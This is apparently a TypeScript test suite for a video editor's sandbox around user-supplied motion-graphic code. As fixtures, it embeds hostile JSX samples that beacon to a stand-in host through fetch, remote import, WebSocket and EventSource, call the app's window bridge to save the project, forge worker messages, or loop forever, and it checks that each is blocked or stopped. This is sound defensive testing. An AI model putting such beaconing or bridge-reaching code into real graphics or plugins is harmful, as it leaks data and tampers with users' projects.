import { mkdtemp, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { itemMapOf, itemsOf } from '#drex/item-map';
import type { MemoryProject } from '#drex/schemas/index';
import { reply, text, toolAnswerText, toolUse, type ScriptedReply } from '#test/agent-sdk/loopback-model-server';
import { allowingCode, cutsWindowOfSuite, exportProRes, framesAt, playheadAt } from '#test/effects/coded-pictures-driver';
import { PROJECT_ID, SIZE, TIMELINE_ID } from '#test/effects/code-transitions-project';
import { viewerColoursAt } from '#test/player/viewer-pixels';
import { sendPrompt } from '#test/project-window/loopback-chat';

// Motion graphics whose code a project brought along and the person allowed, each doing what a
// graphic must not: one asks another host for addresses, scripts and a socket and reaches for the
// window's bridge; one forges its worker's answers; one never ends its frames after frame 20. Each
// draws a box of its own colour in its own corner while it can. The viewer and the export keep
// going: no request reaches the other host, the forged answers change no picture, the looping
// graphic is stopped and named (in the viewer, and in the finished export's notes), and the other
// two still draw, in the viewer as in the file. The clips' track is hidden, so that the boxes
// stand on black.

const URL_MARK = 'HOSTILE_URL';

const box = (left: string, top: string, colour: string) =>
  `<AbsoluteFill><div style={{ position: 'absolute', left: '${left}', top: '${top}', width: '25%', height: '25%', background: '${colour}' }} /></AbsoluteFill>`;

const LEAK = `export default function Leak({ item }) {
  const frame = useCurrentFrame();
  const { fps } = useVideoConfig();
  try { fetch('${URL_MARK}/fetch?frame=' + frame).catch(() => {}); } catch (error) {}
  try { import('${URL_MARK}/module.js').catch(() => {}); } catch (error) {}
  try { new WebSocket('${URL_MARK}'.replace('http', 'ws') + '/socket'); } catch (error) {}
  try { new EventSource('${URL_MARK}/events'); } catch (error) {}
  try { globalThis.velmora.project.save(); } catch (error) {}
  try { self.parent.postMessage('leak', '*'); } catch (error) {}
  return ${box('0%', '0%', '#00ff00')};
}
`;

const FORGER = `export default function Forger({ item }) {
  const frame = useCurrentFrame();
  const { fps } = useVideoConfig();
  for (let id = 0; id < 64; id += 1) self.postMessage({ kind: 'frame', id, picture: 'forged' });
  self.postMessage({ kind: 'loaded' });
  return ${box('75%', '0%', '#0000ff')};
}
`;

const SPIN = `export default function Spin({ item }) {
  const frame = useCurrentFrame();
  const { fps } = useVideoConfig();
  while (frame >= 20) {}
  return ${box('0%', '75%', '#ff0000')};
}
`;

const FRAMES = 60;
const GRAPHICS = [
  { id: 'leak', name: 'Leak', code: LEAK },
  { id: 'forger', name: 'Forger', code: FORGER },
  { id: 'spin', name: 'Spin', code: SPIN },
];

const requests: string[] = [];
let server: Server;
let address = '';

beforeAll(async () => {
  server = createServer((request, response) => {
    requests.push(request.url ?? '');
    response.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/javascript' });
    response.end('export default 1;');
  });
  server.on('upgrade', (request, socket) => {
    requests.push(request.url ?? '');
    socket.destroy();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  address = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await new Promise((resolve) => server.close(resolve));
});

/** The graphics' code with the other host's address put in; read once the server listens. */
const codeOf = (code: string) => code.replaceAll(URL_MARK, address);

function withGraphics(project: MemoryProject): MemoryProject {
  const timeline = project.timelines[TIMELINE_ID]!;
  const items = GRAPHICS.map((graphic) => ({ id: `mg-${graphic.id}`, type: 'motion-graphic', trackId: `v-${graphic.id}`, assetId: graphic.id, startFrame: 0, durationFrames: FRAMES }));
  const assets = Object.fromEntries(GRAPHICS.map((graphic) => [graphic.id, { id: graphic.id, type: 'motion-graphic', name: graphic.name, code: codeOf(graphic.code), ...SIZE, duration: 2_000_000, properties: [] }]));
  const tracks = GRAPHICS.map((graphic) => ({ ...timeline.videoTracks[0]!, id: `v-${graphic.id}`, name: null, items: [`mg-${graphic.id}`] }));
  return {
    ...project,
    assets: { ...project.assets, ...assets },
    timelines: { [TIMELINE_ID]: { ...timeline, items: itemMapOf([...itemsOf(timeline.items), ...(items as never[])]), videoTracks: [{ ...timeline.videoTracks[0]!, hidden: true }, ...tracks] } },
  } as MemoryProject;
}

// The profile is set up once the server listens, when the window opens.
const cuts = cutsWindowOfSuite(withGraphics, (profileDirectory) => allowingCode(GRAPHICS.map((graphic) => codeOf(graphic.code)))(profileDirectory));

type Rgb = readonly number[];
/** The middles of the three graphics' boxes, as fractions of the picture. */
const CORNERS = [[0.125, 0.125], [0.875, 0.125], [0.125, 0.875]] as const;

/** The colours at the middle of each box, read from RGB rows `width` wide and `height` high. */
function corners(rgb: Buffer, width: number, height: number): { green: Rgb; blue: Rgb; red: Rgb } {
  const [green, blue, red] = CORNERS.map(([x, y]) => {
    const offset = (Math.round(y * height) * width + Math.round(x * width)) * 3;
    return [...rgb.subarray(offset, offset + 3)];
  });
  return { green: green!, blue: blue!, red: red! };
}

async function viewerCorners(page: Page): Promise<{ green: Rgb; blue: Rgb; red: Rgb }> {
  const { width, height } = await page.locator('[data-viewer-canvas]').evaluate((canvas) => {
    const { width, height } = canvas as unknown as { width: number; height: number };
    return { width, height };
  });
  const [green, blue, red] = await viewerColoursAt(page, CORNERS.map(([x, y]) => ({ x: x * width, y: y * height })));
  return { green: green!, blue: blue!, red: red! };
}

const isColour = (rgb: Rgb, wanted: Rgb) => rgb.every((channel, index) => Math.abs(channel - wanted[index]!) < 40);
const GREEN = [0, 255, 0];
const BLUE = [0, 0, 255];
const RED = [255, 0, 0];

describe('motion graphics with hostile code', { timeout: 900_000 }, () => {
  it('reach no other host and no bridge, forge no picture, and a looping one is stopped while the viewer and the export go on', async () => {
    const { running } = cuts();
    const page = running.page();
    const problems = () => page.locator('[data-viewer-canvas]').getAttribute('data-viewer-problems').then((text) => text ?? '');

    await playheadAt(page, 10);
    expect(await problems()).toBe('');
    await expect.poll(async () => { const seen = await viewerCorners(page); return [isColour(seen.green, GREEN), isColour(seen.blue, BLUE), isColour(seen.red, RED)]; }, { timeout: 60_000 }).toEqual([true, true, true]);

    await playheadAt(page, 40);
    await expect.poll(problems, { timeout: 60_000 }).toContain('The motion graphic “Spin” is not drawn: a frame took longer than 2 s to draw and it was stopped.');
    const later = await viewerCorners(page);
    expect([isColour(later.green, GREEN), isColour(later.blue, BLUE), isColour(later.red, RED)]).toEqual([true, true, false]);
    await playheadAt(page, 5);

    const file = await exportProRes(running, 'Hostile graphics');
    const frames = await framesAt(file, [10, 40]);
    const early = corners(frames.get(10)!, SIZE.width, SIZE.height);
    const late = corners(frames.get(40)!, SIZE.width, SIZE.height);
    expect([isColour(early.green, GREEN), isColour(early.blue, BLUE)]).toEqual([true, true]);
    expect([isColour(late.green, GREEN), isColour(late.blue, BLUE), isColour(late.red, RED)]).toEqual([true, true, false]);
    // The finished export says which graphic it left out.
    const done = running.app.engine.exports.list(PROJECT_ID).find((entry) => entry.outputName.startsWith('Hostile graphics'))!.status as { notes?: string[] };
    expect((done.notes ?? []).join('\n')).toContain('Spin');
    expect(requests).toEqual([]);
  });

  it('are refused when the agent brings them, each in the words of the check it fails', async () => {
    const { running, model } = cuts();
    const page = running.page();
    const folder = await mkdtemp(join(tmpdir(), 'velmora-hostile-push-'));
    const files = {
      fetch: `export default function Beacon({ item }) {\n  fetch('${address}/beacon');\n  return <AbsoluteFill />;\n}\n`,
      bridge: 'export default function Bridge({ item }) {\n  window.velmora.project.save();\n  return <AbsoluteFill />;\n}\n',
      caption: 'export default function Words({ item }) {\n  const words = useSpecialEffects().caption_v1;\n  return <AbsoluteFill>{String(words)}</AbsoluteFill>;\n}\n',
      unbound: 'export default function Drift({ item }) {\n  return <AbsoluteFill style={{ opacity: speed }} />;\n}\n',
      module: `export default function Loader({ item }) {\n  import('${address}/module.js');\n  return <AbsoluteFill />;\n}\n`,
    };
    for (const [name, code] of Object.entries(files)) await writeFile(join(folder, `${name}.motion.jsx`), code);
    const answers: Record<string, string> = {};
    await page.locator('[data-chat-panel] [data-ui="prompt-input"][contenteditable="true"]').waitFor();
    model.script(
      reply(Object.keys(files).map((name) => toolUse('mcp__project__push_asset', { filePath: join(folder, `${name}.motion.jsx`) }, `toolu_${name}`))),
      (body): ScriptedReply => {
        for (const name of Object.keys(files)) answers[name] = (JSON.parse(toolAnswerText(body, `toolu_${name}`)) as { results: { error: string }[] }).results[0]!.error;
        return reply([text('None of them was added.')]);
      },
    );
    await sendPrompt(page, 'Add my five graphics.');
    await expect.poll(() => page.locator('[data-chat-message][data-role="assistant"]').last().textContent(), { timeout: 180_000 }).toContain('None of them was added.');

    expect(answers.fetch).toContain('Blocked global: "fetch" is not allowed');
    expect(answers.bridge).toContain('Blocked global: "window" is not allowed');
    expect(answers.caption).toContain('caption_v1 is reserved for caption-owned renderer code. Use transcription_v1 or a declared tracking protocol for timeline Motion Graphics.');
    expect(answers.unbound).toContain('Undefined identifier "speed". Declare it locally, read it from props, or use one of the supported MG globals.');
    expect(answers.module).toContain(`Imports are not available in Motion Graphic code: "${address}/module.js" cannot be loaded.`);
    expect(requests).toEqual([]);
  });
});
